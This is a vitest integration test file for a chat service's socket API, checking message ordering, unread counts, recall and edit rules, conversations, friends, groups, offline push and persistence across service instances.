import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { DatabaseHandle } from '../db/index.js';
import { freshDb } from '../test/db.js';
import type { WireMessage } from './messages/index.js';
import type { UploadedFile } from '@kavelo/contract/chat';
import type { PushNote } from './push.js';
import { Phone, startService, type ServiceUnderTest } from './testing.js';

// Messaging over the socket against the real service and database: the order and counts a
// phone relies on, recall and edit, conversations, status, friends, groups, offline push, files,
// and the state surviving a second instance of the service over the same database.

const DEALER = '13800000001';
/**
 * All three numbers are imported as accounts before each case. 13700000000, used further down, is
 * not, which is why it serves as the peer without an account.
 */
const MAKER = '13900000001';
const OTHER = '13900000002';

/**
 * Seconds, not milliseconds. It is an object so that the `() => clock.t` closures handed to the
 * services see each change a case makes.
 */
const clock = { t: 1_800_000_000 };
let database: DatabaseHandle;
let svc: ServiceUnderTest;
let fileDir: string;
/**
 * Services a case starts beside svc. Push each one here right after starting it, so that it is
 * closed even when a later expectation fails.
 */
const extra: ServiceUnderTest[] = [];

// The order matters: the service takes the open database and the directory when it starts, and
// accounts can be imported only once it runs.
beforeEach(async () => {
  // Cases advance the clock, so it goes back to the start before the service first reads it.
  clock.t = 1_800_000_000;
  database = await freshDb();
  // mkdtempSync adds a random suffix, so runs side by side do not share a directory and the checks
  // for leftover files see one case's files alone.
  fileDir = fs.mkdtempSync(path.join(os.tmpdir(), 'im-files-test-'));
  svc = await startService({ db: database.db, now: () => clock.t, fileDir });
  for (const [id, nick] of [
    [DEALER, '郑州线缆商行'],
    [MAKER, '河南电缆厂'],
    [OTHER, '洛阳电缆'],
  ]) {
    // The rows are inferred as string arrays rather than pairs, so the compiler may count id as
    // possibly undefined; every row does hold both values.
    await svc.im.importAccount(id!, nick);
  }
});

// Services are closed before the database, because all of them, the extra ones too, work on that
// one handle.
afterEach(async () => {
  // splice(0) hands over the whole list and empties it in the same step, so the next case does not
  // close these services a second time.
  for (const s of extra.splice(0)) await s.close();
  await svc.close();
  await database.close();
  // force keeps a directory that is already gone from failing the teardown.
  fs.rmSync(fileDir, { recursive: true, force: true });
});

/**
 * Runs on through the whole file and is not reset per case, so message IDs built from it do not
 * repeat. A repeated ID would be answered with the earlier message instead of storing a new one.
 */
let n = 0;
/**
 * AtUserList is left out altogether when no mentions are given, so a plain text carries just Text
 * and can be compared with toEqual.
 */
const text = (t: string, atUserList?: string[]) => [{ MsgType: 'TIMTextElem', MsgContent: { Text: t, ...(atUserList ? { AtUserList: atUserList } : {}) } }];
/**
 * Uses request rather than ok, so a refusal comes back as a code the case can check. `++n` in ID
 * is evaluated before `random: n`, so both carry the same number: with n at 6, ID is m-7 and
 * random is 7. extraData is spread last and can replace any field.
 */
const send = (p: Phone, conversationID: string, t: string, extraData: Record<string, unknown> = {}) =>
  p.request('sendMessage', { ID: `m-${++n}`, conversationID, random: n, body: text(t), ...extraData });
/**
 * Gives null for a message with an empty body, such as a recalled one seen by the peer, so the
 * result keeps one entry per message.
 */
const texts = (list: WireMessage[]) => list.map((m) => (m.body[0]?.MsgContent.Text ?? null) as string | null);
/**
 * Reads the notes the service's push provider has recorded. svc is looked up at each call, so the
 * answer belongs to the service of the running case.
 */
const pushed = () => (svc.im.push as unknown as { sent: PushNote[] }).sent;

// Clients may show msg to the user as it is, so these cases check the language of the text and
// leave the exact code open.
describe('refusal texts', () => {
  // Each row is a function of the phone, because the phone exists only once the case runs. The
  // rows cover different depths: a bad field, a bad conversation, an unknown operation, and a
  // frame that cannot be parsed at all.
  it.each<[string, (p: Phone) => Promise<{ code: number; msg: string }>]>([
    ['a body that is not a list', (p) => p.request('sendMessage', { ID: 'r1', conversationID: `C2C${MAKER}`, random: 1, body: 'hi' })],
    ['an element without a type', (p) => p.request('sendMessage', { ID: 'r2', conversationID: `C2C${MAKER}`, random: 1, body: [{ MsgContent: {} }] })],
    ['an unknown conversation form', (p) => p.request('getMessageList', { conversationID: 'nonsense' })],
    ['an unknown operation', (p) => p.request('fly')],
    ['a frame that is not JSON', (p) => p.sendRaw('hello', null)],
  ])('%s is refused in Chinese', async (_name, run) => {
    const dealer = await svc.phone(DEALER);
    const r = await run(dealer);
    expect(r.code).not.toBe(0);
    // Matches when at least one character lies in the common CJK range; Latin letters or digits
    // beside it are allowed.
    expect(r.msg).toMatch(/[\u4e00-\u9fff]/);
  });
});

describe('one-to-one messages', () => {
  // The five sends race, so which seq each one gets differs from run to run. The case therefore
  // checks the set of numbers and works out the unread counts from the order that came about.
  it('numbers a conversation in one order for both sides and counts what the receiver has not read', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    // Both sides send at once: one sequence, no gaps, no repeats, and both read it alike.
    const replies = await Promise.all([
      ...[1, 2, 3].map((i) => send(dealer, `C2C${MAKER}`, `d${i}`)),
      ...[1, 2].map((i) => send(maker, `C2C${DEALER}`, `k${i}`)),
    ]);
    expect(replies.map((r) => r.code)).toEqual([0, 0, 0, 0, 0]);
    // sort() without a comparator compares as text, which gives the right order here because the
    // numbers have one digit. From ten messages on it would put 10 before 2.
    expect(replies.map((r) => r.data.message.seq).sort()).toEqual([1, 2, 3, 4, 5]);
    const a = (await dealer.ok('getMessageList', { conversationID: `C2C${MAKER}` })).messageList;
    const b = (await maker.ok('getMessageList', { conversationID: `C2C${DEALER}` })).messageList;
    // Not sorted first, unlike the replies: the list itself has to come back in ascending seq.
    expect(a.map((m) => m.seq)).toEqual([1, 2, 3, 4, 5]);
    expect(a.map((m) => m.ID)).toEqual(b.map((m) => m.ID));
    // Each side was pushed exactly the other side's messages.
    const makerGot = (await maker.pendingPushes()).filter((p) => p.event === 'message').map((p) => p.data.body[0].MsgContent.Text);
    // Sorted because the arrival order is not fixed. The maker's own k1 and k2 must be absent,
    // which the exact comparison also proves.
    expect(makerGot.sort()).toEqual(['d1', 'd2', 'd3']);

    // Sending reads one's own side; what arrived is unread until marked.
    const list = async (p: Phone) => (await p.ok('getConversationList')).conversationList;
    // Each side has a single conversation, so the first entry is the one wanted. The same
    // conversation is named after the other party on each side.
    const [dc] = await list(dealer);
    const [mc] = await list(maker);
    expect(dc).toMatchObject({ conversationID: `C2C${MAKER}`, type: 'C2C', lastSeq: 5, userProfile: { userID: MAKER, nick: '河南电缆厂' } });
    expect(dc.lastMessage?.seq).toBe(5);
    expect(mc).toMatchObject({ conversationID: `C2C${DEALER}`, lastSeq: 5 });
    // Unread: what the other side sent after one's own last message.
    const unreadFor = (me: string) => {
      // Example: senders in seq order are D, D, M, D, M. For the maker the last own index is 4,
      // slice(5) is empty and the count is 0; for the dealer it is 3, slice(4) leaves one message
      // and the count is 1. Without any own message the index would be -1 and the whole list would
      // count.
      const mine = a.map((m) => m.from).lastIndexOf(me);
      return a.slice(mine + 1).filter((m) => m.from !== me).length;
    };
    expect([dc.unreadCount, mc.unreadCount]).toEqual([unreadFor(DEALER), unreadFor(MAKER)]);
    const marked = (await maker.ok('markConversationRead', { conversationID: `C2C${DEALER}` })).conversation;
    expect(marked).toMatchObject({ unreadCount: 0, readSeq: 5 });
    // The sender learns how far the peer has read, under the conversation ID of the sender's own
    // side rather than the one the maker marked.
    expect(await dealer.push('peerRead')).toEqual({ conversationID: `C2C${MAKER}`, peerReadSeq: 5 });
    // The read position is also kept in the list, so a phone that missed the push can still find
    // it.
    expect((await list(dealer))[0].peerReadSeq).toBe(5);
  });

  // The maker logs in after the three sends, so the count has to come from stored state and not
  // from pushes received.
  it('counts unread messages per receiver while they are away', async () => {
    const dealer = await svc.phone(DEALER);
    for (const t of ['一', '二', '三']) expect((await send(dealer, `C2C${MAKER}`, t)).code).toBe(0);
    const maker = await svc.phone(MAKER);
    const [c] = (await maker.ok('getConversationList')).conversationList;
    expect(c).toMatchObject({ conversationID: `C2C${DEALER}`, unreadCount: 3, readSeq: 0, lastSeq: 3 });
    expect(c.lastMessage).toMatchObject({ from: DEALER, to: MAKER, seq: 3, body: text('三') });
    const [d] = (await dealer.ok('getConversationList')).conversationList;
    // One's own messages do not count as unread for oneself.
    expect(d.unreadCount).toBe(0);
  });

  // A phone that got no reply will send again with the same ID. The repeat must succeed with the
  // first message, and must neither push nor count a second time.
  it('delivers a repeated send of one ID once and answers it with the stored message', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const data = { ID: 'same-id-1', conversationID: `C2C${MAKER}`, random: 9, body: text('一次') };
    const first = await dealer.ok('sendMessage', data);
    // Time moves between the two sends, so an answer built afresh from the current time would
    // differ from the stored message.
    clock.t += 5;
    const again = await dealer.ok('sendMessage', data);
    expect(again.message).toEqual(first.message);
    // Takes the one expected push out of the queue; whatever remained after it would be a second
    // delivery.
    await maker.push('message');
    expect(await maker.pendingPushes()).toEqual([]);
    expect((await maker.ok('getConversationList')).conversationList[0].unreadCount).toBe(1);
    // The same ID cannot name a message of another conversation.
    expect((await dealer.request('sendMessage', { ...data, conversationID: `C2C${OTHER}` })).code).toBe(6017);
  });

  // Each row changes one field of an otherwise valid send, so the code belongs to that field. The
  // text limit counts bytes: 4200 characters of three UTF-8 bytes make 12,600, above 12 × 1024 =
  // 12,288, though the string is just 4200 units long. The custom data is 8193 bytes, one over its
  // limit.
  it.each<[string, Record<string, unknown>, number]>([
    ['a text over 12 KB', { body: text('电'.repeat(4200)) }, 8001],
    ['custom data over 8 KB', { cloudCustomData: 'x'.repeat(8 * 1024 + 1) }, 8001],
    ['a peer without an account', { conversationID: 'C2C13700000000' }, 70107],
    ['a conversation ID of no kind', { conversationID: 'X13900000001' }, 6017],
    ['a group that does not exist', { conversationID: 'GROUPnone' }, 10010],
    ['no ID', { ID: undefined }, 6017],
    ['an ID with a space', { ID: 'a b' }, 6017],
    ['a negative random', { random: -1 }, 6017],
    ['an empty body', { body: [] }, 6017],
    ['an element that is not one', { body: [{ MsgType: 'Script', MsgContent: {} }] }, 6017],
    ['mentions that are not user IDs', { body: [{ MsgType: 'TIMTextElem', MsgContent: { Text: 'x', AtUserList: [1] } }] }, 6017],
    ['offline push info as text', { offlinePushInfo: 'push' }, 6017],
  ])('refuses a send with %s and stores nothing', async (_name, change, code) => {
    const dealer = await svc.phone(DEALER);
    // change is spread last so that it replaces the valid value. An undefined ID drops out when
    // the frame is written as JSON and so arrives as a missing field.
    const r = await dealer.request('sendMessage', { ID: 'x-1', conversationID: `C2C${MAKER}`, random: 1, body: text('x'), ...change });
    expect(r.code).toBe(code);
    // A refused send must not even open an empty conversation for the sender.
    expect((await dealer.ok('getConversationList')).conversationList).toEqual([]);
  });

  // Seven messages with seq 1 to 7, ten seconds apart, read in pages of three. Whatever the
  // direction, a page is listed from oldest to newest.
  it('pages history backwards by seq or time and forwards from a seq', async () => {
    const dealer = await svc.phone(DEALER);
    for (let i = 1; i <= 7; i++) {
      await send(dealer, `C2C${MAKER}`, `m${i}`);
      clock.t += 10;
    }
    // q is spread last, so a call can add a bound or replace the count.
    const page = (q: Record<string, unknown>) => dealer.ok('getMessageList', { conversationID: `C2C${MAKER}`, count: 3, ...q });
    const p1 = await page({});
    // Without a bound the page holds the newest three. isCompleted is false because older messages
    // remain.
    expect([texts(p1.messageList), p1.isCompleted]).toEqual([['m5', 'm6', 'm7'], false]);
    // The bound is exclusive: the first page began at seq 5, so this one ends at 4. Passing the
    // oldest seq in hand thus walks back without overlap.
    const p2 = await page({ beforeSeq: p1.messageList[0].seq });
    expect(texts(p2.messageList)).toEqual(['m2', 'm3', 'm4']);
    const p3 = await page({ beforeSeq: p2.messageList[0].seq });
    expect([texts(p3.messageList), p3.isCompleted]).toEqual([['m1'], true]);
    // The clock stands at start + 70 after the loop, so the bound is start + 30. m4 was sent at
    // exactly that second and is left out, which makes the time bound exclusive as well.
    expect(texts((await page({ beforeTime: clock.t - 40 })).messageList)).toEqual(['m1', 'm2', 'm3']);
    const after = await page({ afterSeq: 2 });
    // Going forward, the page takes the three messages nearest the bound, not the newest three; 6
    // and 7 are still to come.
    expect([texts(after.messageList), after.isCompleted]).toEqual([['m3', 'm4', 'm5'], false]);
    // Just 6 and 7 follow seq 5, fewer than a full page, so the forward read is complete.
    expect((await page({ afterSeq: 5 })).isCompleted).toBe(true);
    // The two directions cannot be combined in one request.
    expect((await dealer.request('getMessageList', { conversationID: `C2C${MAKER}`, beforeSeq: 3, afterSeq: 1 })).code).toBe(6017);
    expect((await dealer.request('getMessageList', { conversationID: `C2C${MAKER}`, count: 101 })).code).toBe(6017);
  });
});

describe('recall and edit', () => {
  // The same recalled message reads differently by side, so each side's history is fetched and
  // checked on its own.
  it('recalls within 120 s: the peer loses the content, the sender keeps it to edit again', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const sent = (await send(dealer, `C2C${MAKER}`, '报价有误')).data.message;
    await maker.push('message');
    // Exactly 120 seconds is still in time; the table below shows 121 refused.
    clock.t += 120;
    const r = await dealer.ok('recallMessage', { conversationID: `C2C${MAKER}`, ID: sent.ID });
    expect(r.message).toMatchObject({ status: 'recalled', body: text('报价有误') });
    // The push names the message by ID and seq and carries no content, so the peer's phone has to
    // find and blank its own copy.
    expect(await maker.push('messageRecalled')).toEqual({ conversationID: `C2C${DEALER}`, ID: sent.ID, seq: sent.seq });
    const [seen] = (await maker.ok('getMessageList', { conversationID: `C2C${DEALER}` })).messageList;
    // The entry stays in the peer's history with its seq, so the numbering shows no gap; what it
    // carried is gone.
    expect(seen).toMatchObject({ ID: sent.ID, status: 'recalled', body: [], cloudCustomData: '' });
    const [own] = (await dealer.ok('getMessageList', { conversationID: `C2C${MAKER}` })).messageList;
    expect(own).toMatchObject({ status: 'recalled', body: text('报价有误') });
    // Recalled stays recalled: no edit of it.
    expect((await dealer.request('modifyMessage', { conversationID: `C2C${MAKER}`, ID: sent.ID, body: text('x') })).code).toBe(20017);
  });

  // pick chooses among IDs that exist only after the sends, and later is how many seconds pass
  // before the recall. A message of the peer and an ID that names nothing get the same code,
  // 20017, while lateness has its own, 20016.
  it.each<[string, (ids: { mine: string; theirs: string }) => Record<string, unknown>, number, number]>([
    ['a message older than 120 s', (ids) => ({ ID: ids.mine }), 121, 20016],
    ['the peer’s message', (ids) => ({ ID: ids.theirs }), 0, 20017],
    ['an ID that names nothing', () => ({ ID: 'nothing' }), 0, 20017],
  ])('refuses to recall %s', async (_name, pick, later, code) => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const mine = (await send(dealer, `C2C${MAKER}`, 'a')).data.message.ID;
    // Sent into the same conversation, so the ID does exist there and the refusal turns on who
    // sent it.
    const theirs = (await send(maker, `C2C${DEALER}`, 'b')).data.message.ID;
    clock.t += later;
    expect((await dealer.request('recallMessage', { conversationID: `C2C${MAKER}`, ...pick({ mine, theirs }) })).code).toBe(code);
  });

  // An edit changes the message in place: version goes up and seq stays, so it keeps its position
  // in the history.
  it('an edit raises the version and reaches the peer', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const sent = (await send(dealer, `C2C${MAKER}`, '一百米')).data.message;
    const r = await dealer.ok('modifyMessage', { conversationID: `C2C${MAKER}`, ID: sent.ID, body: text('两百米'), cloudCustomData: '{"e":1}' });
    expect(r.message).toMatchObject({ version: 1, body: text('两百米'), cloudCustomData: '{"e":1}', seq: sent.seq });
    expect((await maker.push('messageModified')).message).toMatchObject({ ID: sent.ID, version: 1, body: text('两百米') });
    // The size limit for sends holds for edits too: 12,600 bytes against 12,288. Otherwise a short
    // message could grow past it afterwards.
    expect((await dealer.request('modifyMessage', { conversationID: `C2C${MAKER}`, ID: sent.ID, body: text('电'.repeat(4200)) })).code).toBe(8001);
  });
});

describe('conversations', () => {
  // All the settings tried here belong to the dealer's side; the last expectation confirms that
  // the maker's view is untouched.
  it('lists pinned ones first, hides deleted ones until the next message, and clears history for one side only', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const other = await svc.phone(OTHER);
    await send(maker, `C2C${DEALER}`, 'from maker');
    // Without this step both conversations would have the same time and their order in the list
    // would not be determined by it.
    clock.t += 1;
    await send(other, `C2C${DEALER}`, 'from other');
    const ids = async () => (await dealer.ok('getConversationList')).conversationList.map((c) => c.conversationID);
    expect(await ids()).toEqual([`C2C${OTHER}`, `C2C${MAKER}`]);
    expect((await dealer.ok('pinConversation', { conversationID: `C2C${MAKER}`, isPinned: true })).conversation.isPinned).toBe(true);
    // Pinning outranks time: the maker's message is the older one, yet its conversation moves to
    // the top.
    expect(await ids()).toEqual([`C2C${MAKER}`, `C2C${OTHER}`]);
    // A conversation without messages can be muted; it then shows, empty.
    expect((await dealer.ok('muteConversation', { conversationID: 'C2Cfabucaigou', isMuted: true })).conversation).toMatchObject({ isMuted: true, lastMessage: null });

    await dealer.ok('deleteConversation', { conversationID: `C2C${OTHER}` });
    expect(await ids()).not.toContain(`C2C${OTHER}`);
    // Deleting takes the history along for this side; the conversation is not merely hidden from
    // the list.
    expect((await dealer.ok('getMessageList', { conversationID: `C2C${OTHER}` })).messageList).toEqual([]);
    clock.t += 1;
    await send(other, `C2C${DEALER}`, 'again');
    const back = (await dealer.ok('getConversationList')).conversationList.find((c) => c.conversationID === `C2C${OTHER}`);
    // The count is 1, not 2, although the dealer never marked the first message read: messages
    // from before the deletion no longer count.
    expect(back).toMatchObject({ unreadCount: 1, lastMessage: { body: text('again') } });
    expect(texts((await dealer.ok('getMessageList', { conversationID: `C2C${OTHER}` })).messageList)).toEqual(['again']);

    await dealer.ok('clearHistory', { conversationID: `C2C${MAKER}` });
    expect((await dealer.ok('getMessageList', { conversationID: `C2C${MAKER}` })).messageList).toEqual([]);
    // Unlike deletion, clearing the history leaves the conversation in the list.
    expect(await ids()).toContain(`C2C${MAKER}`);
    expect(texts((await maker.ok('getMessageList', { conversationID: `C2C${DEALER}` })).messageList)).toEqual(['from maker']);
  });

  // A chat can be opened before anything is sent. The answer is made up on request, and asking
  // must not add an entry to the list.
  it('answers a conversation that has no message yet, for an existing peer only', async () => {
    const dealer = await svc.phone(DEALER);
    expect((await dealer.ok('getConversation', { conversationID: `C2C${MAKER}` })).conversation).toMatchObject({
      conversationID: `C2C${MAKER}`,
      unreadCount: 0,
      lastMessage: null,
      userProfile: { nick: '河南电缆厂' },
    });
    expect((await dealer.request('getConversation', { conversationID: 'C2C13700000000' })).code).toBe(70107);
    expect((await dealer.ok('getConversationList')).conversationList).toEqual([]);
  });
});

describe('typing and online status', () => {
  // A subscription outlives the reply: it first returns the present states and then pushes each
  // change until it is ended.
  it('relays typing to the peer and tells subscribers who comes and goes', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    await dealer.ok('typing', { conversationID: `C2C${MAKER}`, typing: true });
    expect(await maker.push('typing')).toEqual({ conversationID: `C2C${DEALER}`, userID: DEALER, typing: true });

    // The three users cover the three states: 1 for logged in, 2 for an account that is away, 0
    // for a number without an account.
    const status = await dealer.ok('subscribeUserStatus', { userIDList: [MAKER, OTHER, '13700000000'] });
    expect(status.statusList).toEqual([
      { userID: MAKER, statusType: 1 },
      { userID: OTHER, statusType: 2 },
      { userID: '13700000000', statusType: 0 },
    ]);
    const other = await svc.phone(OTHER);
    expect(await dealer.push('userStatus')).toEqual({ userID: OTHER, statusType: 1 });
    // Logging out counts as going away by itself, although the socket has not been closed here.
    await other.ok('logout');
    expect(await dealer.push('userStatus')).toEqual({ userID: OTHER, statusType: 2 });
    // With no list of users, this ends the subscriptions as a whole, the one to the maker
    // included.
    await dealer.ok('unsubscribeUserStatus', {});
    // terminate drops the connection without a closing handshake, like a phone that loses its
    // network.
    maker.ws.terminate();
    await maker.closed;
    expect((await dealer.pendingPushes()).filter((p) => p.event === 'userStatus')).toEqual([]);
    // Asked directly, the service does know the maker has gone, so the silence above comes from
    // the ended subscription and not from an unnoticed disconnect.
    expect((await dealer.ok('getUserStatus', { userIDList: [MAKER] })).statusList).toEqual([{ userID: MAKER, statusType: 2 }]);
  });
});

describe('friends', () => {
  it('a request makes both friends at once; removal ends it for both', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const check = async (p: Phone, u: string) => (await p.ok('checkFriend', { userIDList: [u] })).resultList[0].relation;
    expect(await check(dealer, MAKER)).toBe('none');
    expect(await dealer.ok('addFriend', { userID: MAKER, source: 'AddSource_Type_Web', remark: '王厂长' })).toEqual({ userID: MAKER, resultCode: 0 });
    expect((await maker.push('friendAdded')).friend).toMatchObject({ userID: DEALER, source: 'AddSource_Type_Web', remark: '' });
    expect(await check(dealer, MAKER)).toBe('both');
    expect(await check(maker, DEALER)).toBe('both');
    expect((await dealer.ok('getFriendList')).friendList).toEqual([
      {
        userID: MAKER,
        remark: '王厂长',
        source: 'AddSource_Type_Web',
        addTime: clock.t,
        profile: { userID: MAKER, nick: '河南电缆厂', avatar: '', company: '' },
        // Listed by the remark; found by the pinyin of the remark and of the nick.
        firstLetter: 'W',
        searchKeys: ['wangchangzhang', 'wcz', 'henandianlanchang', 'hndlc'],
      },
    ]);
    expect((await maker.ok('setFriendRemark', { userID: DEALER, remark: '老李' })).friend.remark).toBe('老李');
    // Adding again changes nothing and tells nobody.
    await dealer.ok('addFriend', { userID: MAKER, source: 'AddSource_Type_Web' });
    expect((await dealer.ok('getFriendList')).friendList[0].remark).toBe('王厂长');

    expect(await dealer.ok('deleteFriend', { userIDList: [MAKER, OTHER] })).toEqual({ successUserIDList: [MAKER], failureUserIDList: [OTHER] });
    expect(await maker.push('friendDeleted')).toEqual({ userID: DEALER });
    expect(await check(maker, DEALER)).toBe('none');
  });

  // The empty friend list afterwards shows that a refused request leaves no half-made friendship
  // behind.
  it.each<[string, Record<string, unknown>, number]>([
    ['oneself', { userID: DEALER }, 30524],
    ['a user without an account', { userID: '13700000000' }, 70107],
    ['a source too long', { userID: MAKER, source: 'x'.repeat(65) }, 6017],
  ])('refuses to add %s', async (_name, data, code) => {
    const dealer = await svc.phone(DEALER);
    expect((await dealer.request('addFriend', data)).code).toBe(code);
    expect((await dealer.ok('getFriendList')).friendList).toEqual([]);
  });
});

describe('groups', () => {
  // The dealer owns the group, the maker is in from the start, and OTHER begins outside it, so
  // each rule is tried from the role it concerns.
  it('members get the conversation, messages in one order, and their own mentions', async () => {
    const dealer = await svc.phone(DEALER);
    const maker = await svc.phone(MAKER);
    const other = await svc.phone(OTHER);
    const { group } = await dealer.ok('createGroup', { groupID: 'cable-1', name: '电缆群', memberList: [MAKER] });
    // memberCount is 2 because the creator is counted without being named in memberList.
    expect(group).toMatchObject({ groupID: 'cable-1', ownerID: DEALER, memberCount: 2, type: 'Work' });
    // The maker did nothing, so the push is how a phone learns that it has been put into a group.
    expect((await maker.push('conversationUpdated')).conversation).toMatchObject({ conversationID: 'GROUPcable-1', groupProfile: { name: '电缆群' } });

    // A non-member can neither send nor join by itself, since this is a Work group; both get
    // 10007. The Public group further down can be joined.
    expect((await send(other, 'GROUPcable-1', '我也来')).code).toBe(10007);
    expect((await other.request('joinGroup', { groupID: 'cable-1' })).code).toBe(10007);
    // Adding is not all or nothing: the number without an account is skipped and the valid one
    // goes in.
    expect((await dealer.ok('addGroupMember', { groupID: 'cable-1', userIDList: [OTHER, '13700000000'] })).successUserIDList).toEqual([OTHER]);

    const r = await dealer.request('sendMessage', { ID: 'g-1', conversationID: 'GROUPcable-1', random: 1, body: text('@河南电缆厂 报价', [MAKER]) });
    // A group has a sequence of its own, starting at 1, and both sides use the same GROUP
    // conversation ID, unlike one-to-one chats.
    expect(r.data.message).toMatchObject({ conversationType: 'GROUP', groupID: 'cable-1', to: 'cable-1', seq: 1 });
    expect((await maker.push('message')).conversationID).toBe('GROUPcable-1');
    // This exact string in the list means everyone, odd spelling included. It must stay as it is,
    // since the mention is recognised by it.
    await dealer.ok('sendMessage', { ID: 'g-2', conversationID: 'GROUPcable-1', random: 2, body: text('大家好', ['__kImSDK_MesssageAtALL__']) });
    const conv = async (p: Phone) => (await p.ok('getConversationList')).conversationList.find((c) => c.conversationID === 'GROUPcable-1');
    // atType tells the mentions apart: 1 for being named, as in seq 1, and 2 for everyone, as in
    // seq 2. OTHER was not named and so has just the second entry; the dealer, who sent both, has
    // none.
    expect(await conv(maker)).toMatchObject({ unreadCount: 2, groupAtInfoList: [{ seq: 1, atType: 1 }, { seq: 2, atType: 2 }] });
    expect(await conv(other)).toMatchObject({ unreadCount: 2, groupAtInfoList: [{ seq: 2, atType: 2 }] });
    expect(await conv(dealer)).toMatchObject({ unreadCount: 0, groupAtInfoList: [] });
    await maker.ok('markConversationRead', { conversationID: 'GROUPcable-1' });
    // Reading clears the mentions together with the count.
    expect(await conv(maker)).toMatchObject({ unreadCount: 0, groupAtInfoList: [] });

    expect((await maker.ok('getGroupMemberList', { groupID: 'cable-1' })).memberList.map((m) => [m.userID, m.role])).toEqual([
      [DEALER, 'Owner'],
      [MAKER, 'Member'],
      [OTHER, 'Member'],
    ]);
    // The owner cannot leave, so the group is not left without one.
    expect((await dealer.request('quitGroup', { groupID: 'cable-1' })).code).toBe(10009);
    await other.ok('quitGroup', { groupID: 'cable-1' });
    // Leaving also closes the history, messages received as a member included.
    expect((await other.request('getMessageList', { conversationID: 'GROUPcable-1' })).code).toBe(10007);
    // A group ID can be taken once, even when the same owner asks again.
    expect((await dealer.request('createGroup', { groupID: 'cable-1', name: '再建' })).code).toBe(10021);
    // Without a groupID the service assigns one, which is why the next line takes it from the
    // reply.
    const pub = await other.ok('createGroup', { name: '公开群', type: 'Public' });
    expect((await maker.ok('joinGroup', { groupID: pub.group.groupID })).group.memberCount).toBe(2);
    expect((await maker.ok('getJoinedGroupList')).groupList.map((g) => g.name)).toEqual(['电缆群', '公开群']);
  });
});

describe('offline push', () => {
  it('hands the stored push information to the provider for receivers who are away and have not muted', async () => {
    const dealer = await svc.phone(DEALER);
    const info = {
      title: '',
      description: '',
      extension: JSON.stringify({ entity: { sender: DEALER, nickName: '郑州线缆商行', chatType: 1, version: 1, action: 1 } }),
      androidInfo: { sound: 'private_ring.mp3' },
      apnsInfo: { sound: '01.caf' },
    };
    await send(dealer, `C2C${MAKER}`, 'away', { offlinePushInfo: info });
    // Handed over once the sender's name is read, a moment after the send's reply.
    await expect.poll(() => pushed().length).toBe(1);
    expect(pushed()).toEqual([
      expect.objectContaining({ to: MAKER, from: DEALER, conversationID: `C2C${DEALER}`, extension: info.extension, androidSound: 'private_ring.mp3', apnsSound: '01.caf' }),
    ]);
    // The phone's push information has no title or line: the sender's name and the message's text stand in.
    const account = await database.db.selectFrom('im_accounts').select('nick').where('identifier', '=', DEALER).executeTakeFirstOrThrow();
    expect(pushed()[0]).toMatchObject({ title: account.nick || DEALER, description: 'away' });
    const [row] = await database.db.selectFrom('im_messages').select('offline_push').execute();
    expect(JSON.parse(row!.offline_push)).toEqual(info);

    // Online, muted, or push switched off: no note.
    const maker = await svc.phone(MAKER);
    await send(dealer, `C2C${MAKER}`, 'here', { offlinePushInfo: info });
    await maker.ok('muteConversation', { conversationID: `C2C${DEALER}`, isMuted: true });
    await maker.ok('logout');
    await send(dealer, `C2C${MAKER}`, 'muted', { offlinePushInfo: info });
    await send(dealer, `C2C${OTHER}`, 'off', { offlinePushInfo: { ...info, disablePush: true } });
    expect(pushed()).toHaveLength(1);
  });
});

describe('state across instances of the service', () => {
  // Everything a phone relies on must live in the database, since an instance keeps nothing for
  // the next one. The second runs beside the first, the third starts after the first has closed.
  it('a second instance over the same database serves what the first stored, and goes on numbering', async () => {
    const dealer = await svc.phone(DEALER);
    await send(dealer, `C2C${MAKER}`, 'before');
    await dealer.ok('addFriend', { userID: MAKER, source: 'AddSource_Type_Web' });
    await dealer.ok('createGroup', { groupID: 'g1', name: '群', memberList: [MAKER] });
    await dealer.ok('pinConversation', { conversationID: `C2C${MAKER}`, isPinned: true });

    const second = await startService({ db: database.db, now: () => clock.t, fileDir });
    // svc stays open for now, so this one needs its own place in the cleanup.
    extra.push(second);
    // Both instances take sends at once: the sequence stays one.
    const maker2 = await second.phone(MAKER);
    const both = await Promise.all([send(dealer, `C2C${MAKER}`, 'one'), send(maker2, `C2C${DEALER}`, 'two'), send(dealer, `C2C${MAKER}`, 'three')]);
    // The message sent before took seq 1, so the three racing sends share 2 to 4. Numbers handed
    // out from one instance's memory would collide here.
    expect(both.map((r) => r.data.message.seq).sort()).toEqual([2, 3, 4]);
    // Closes the first instance in the middle of the case; afterEach closes svc as well, hence the
    // fresh one at the end.
    await svc.close();

    const third = await startService({ db: database.db, now: () => clock.t, fileDir });
    extra.push(third);
    const d3 = await third.phone(DEALER);
    // The pinned conversation comes first, so taking the first entry also checks that the pin
    // survived.
    const [c] = (await d3.ok('getConversationList')).conversationList;
    expect(c).toMatchObject({ conversationID: `C2C${MAKER}`, isPinned: true, lastSeq: 4 });
    expect((await d3.ok('getMessageList', { conversationID: `C2C${MAKER}` })).messageList.map((m) => m.seq)).toEqual([1, 2, 3, 4]);
    const m3 = await third.phone(MAKER);
    const history = (await m3.ok('getMessageList', { conversationID: `C2C${DEALER}` })).messageList.map((m) => m.from);
    // The race decides who wrote last, so the count is derived. With senders D, D, M, D the length
    // is 4 and the maker's last index 2, giving 4 - 1 - 2 = 1 unread. The maker did send once, so
    // the index is not -1.
    const unread = history.length - 1 - history.lastIndexOf(MAKER);
    expect((await m3.ok('getConversationList')).conversationList.find((x) => x.conversationID === `C2C${DEALER}`)?.unreadCount).toBe(unread);
    expect((await m3.ok('checkFriend', { userIDList: [DEALER] })).resultList[0].relation).toBe('both');
    expect((await m3.ok('getJoinedGroupList')).groupList.map((g) => g.groupID)).toEqual(['g1']);
    // Reopened so that afterEach closes something open.
    svc = await startService({ db: database.db, now: () => clock.t, fileDir });
  });
});

